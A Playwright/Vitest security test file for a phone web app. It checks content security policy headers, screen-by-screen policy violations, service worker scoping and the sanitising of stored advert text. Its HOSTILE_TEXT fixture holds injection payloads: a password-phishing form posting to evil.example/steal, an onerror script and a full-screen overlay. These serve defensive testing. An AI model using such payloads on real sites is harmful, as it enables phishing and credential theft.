import path from 'node:path'
import SQLite from 'better-sqlite3'
import type { Browser, BrowserContext, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { apiLogin, launchBrowser, networkQuiet, openApp, phonePage, screenshot, startServer, waitFor, type RunningServer } from './harness'

// The phone app under its own content security policy: its screens break none of it, a stored
// advert text cannot lay a form or a layer over the app, and the worker that keeps the app on
// the phone never answers for the server's own paths.

const SELLER = '13722230001'

/** An advert text as a hostile back-office user might write it, beside harmless formatting. */
const HOSTILE_TEXT = [
  '<p>满 <b>5000</b> 减 500</p>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"><button>登录</button></form>',
  '<div style="position:fixed;inset:0;z-index:9999;background:red">全屏层</div>',
  '<div class="van-overlay">借用遮罩</div>',
  '<img src="/missing.png" onerror="window.__ran = 1" alt="">',
  '<a href="https://evil.example/x" target="_blank">外部链接</a>',
  '<a href="/pages/about.html">关于我们</a>',
].join('')

let server: RunningServer
let browser: Browser
let context: BrowserContext
let page: Page
const refused: string[] = []

type Kuangyue = { navigation: { stack(): { route: string }[] } }

const stack = () => page.evaluate(() => (window as unknown as { kuangyue: Kuangyue }).kuangyue.navigation.stack().map((entry) => entry.route))
const screen = (route: string) => page.locator(`section[data-route="${route}"]:not(.screen-slide-leave-active)`).last()

async function open(url: string): Promise<void> {
  const route = url.replace(/^\//, '').split('?')[0]!
  await page.evaluate(`window.kuangyue.navigation.navigateTo(${JSON.stringify(url)})`)
  await waitFor(async () => (await stack()).at(-1) === route, 15000)
  await screen(route).waitFor({ state: 'visible' })
}

const violations = () => page.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? [])

beforeAll(async () => {
  server = await startServer()
  browser = await launchBrowser()
  const token = await apiLogin(server, SELLER)
  const db = new SQLite(path.join(server.dataDir, 'kuangyue.sqlite'))
  try {
    db.pragma('busy_timeout = 5000')
    db.prepare('UPDATE adverts SET adv_type = 1, text_detail = ?, url = ? WHERE position = 3').run(HOSTILE_TEXT, '')
  } finally {
    db.close()
  }
  ;({ context, page } = await phonePage(browser))
  page.setDefaultTimeout(15000)
  // Every refusal of the policy, reported to the page and on the console.
  await page.addInitScript(() => {
    const w = window as unknown as { __violations?: string[] }
    document.addEventListener('securitypolicyviolation', (event) => (w.__violations ??= []).push(`${event.violatedDirective} ${event.blockedURI} ${event.sample} ${event.sourceFile}:${event.lineNumber}`))
  })
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) refused.push(message.text())
  })
  await openApp(page, server, { token })
  await page.getByRole('button', { name: '现在开启' }).click()
  await waitFor(async () => (await stack()).at(-1) === 'pages/index/index', 15000)
}, 90_000)

afterAll(async () => {
  await context?.close()
  await browser?.close()
  await server?.stop()
})

describe("the phone app's own policy", () => {
  it.each([['/'], ['/index.html'], ['/pages/product/product']])('is sent with the app at %s', async (url) => {
    const reply = await fetch(`${server.baseUrl}${url}`, { headers: { 'accept-encoding': 'br, gzip' } })
    const policy = reply.headers.get('content-security-policy') ?? ''
    for (const directive of ["script-src 'self'", "object-src 'none'", "base-uri 'self'", "form-action 'self'", "frame-ancestors 'none'"]) expect(policy).toContain(directive)
  })

  it('catches a refusal: markup with an inline style is refused and reported', async () => {
    await page.evaluate(() => document.body.insertAdjacentHTML('beforeend', '<i id="probe" style="color: red">probe</i>'))
    await expect.poll(violations).toEqual([expect.stringMatching(/^style-src/)])
    await page.evaluate(() => {
      document.getElementById('probe')?.remove()
      ;(window as unknown as { __violations?: string[] }).__violations = []
    })
    refused.length = 0
  })

  it.each([
    ['pages/index/index'],
    ['pages/product/product'],
    ['pages/history/history'],
    ['pages/openMode/openMode'],
    ['pages/my/my'],
    ['pages/my/settings/settings'],
    ['pages/my/aboutWe/aboutWe'],
    ['pages/guide/guide'],
  ])('%s breaks none of it', async (route) => {
    if ((await stack()).at(-1) !== route) await open(`/${route}`)
    // Pictures and lists load a moment after the screen shows. Playwright's own "networkidle"
    // stays unfired for good once the about page's frame is added after a request of the page
    // ended while it counted the page as idle (it never restarts the page's idle timer).
    await networkQuiet(page)
    await screenshot(page, `app-policy/${route.replaceAll('/', '-')}`)
    expect(await violations()).toEqual([])
    expect(refused).toEqual([])
  })

  it('shows an advert text with its formatting but without its form, layers or outside links', async () => {
    // The address the account screen's advert opens.
    await open(`/pages/linkOrTextarea/linkOrTextarea?title=${encodeURIComponent('活动')}&type=1&textDetail=${encodeURIComponent(HOSTILE_TEXT)}&linkUrl=`)
    const text = screen('pages/linkOrTextarea/linkOrTextarea').locator('[data-test="text-detail"]')
    await expect.poll(() => text.locator('b').textContent()).toBe('5000')
    expect(await text.locator('form, input, button').count()).toBe(0)
    expect(await text.locator('[style], [class], [target]').count()).toBe(0)
    expect(await text.locator('a[href]').evaluateAll((links) => links.map((link) => link.getAttribute('href')))).toEqual(['/pages/about.html'])
    expect(await text.textContent()).toContain('外部链接')
    // Nothing of the text lies over the screen: the top-left corner is still the app's.
    const onTop = await page.evaluate(() => document.elementFromPoint(5, 5)?.closest('[data-test="text-detail"]') !== null)
    expect(onTop).toBe(false)
    await screenshot(page, 'app-policy/advert-text')
    expect(await violations()).toEqual([])
    expect(refused).toEqual([])
  })
})

describe('the worker that keeps the app', () => {
  it.each([['/admin'], ['/admin/operators'], ['/api'], ['/api/health'], ['/s/AAAAAAAAAAAAAAAAAAAAAAAA']])('never answers %s, even without network', async (url) => {
    await page.waitForFunction(() => navigator.serviceWorker?.controller !== null, undefined, { timeout: 20000 })
    await context.setOffline(true)
    try {
      // Without network only the worker could answer: the page must fail to load instead.
      const failed = await page.goto(`${server.baseUrl}${url}`).then(
        (reply) => `answered ${reply?.status()}${reply?.fromServiceWorker() ? ' by the worker' : ''}`,
        () => 'failed',
      )
      expect(failed).toBe('failed')
    } finally {
      await context.setOffline(false)
    }
  })

  it('still keeps the app itself for a start without network', async () => {
    await page.goto(`${server.baseUrl}/`)
    await page.waitForFunction(() => navigator.serviceWorker?.controller !== null, undefined, { timeout: 20000 })
    await context.setOffline(true)
    try {
      const reply = await page.goto(`${server.baseUrl}/pages/my/my`)
      expect(reply?.fromServiceWorker()).toBe(true)
    } finally {
      await context.setOffline(false)
    }
  })
})
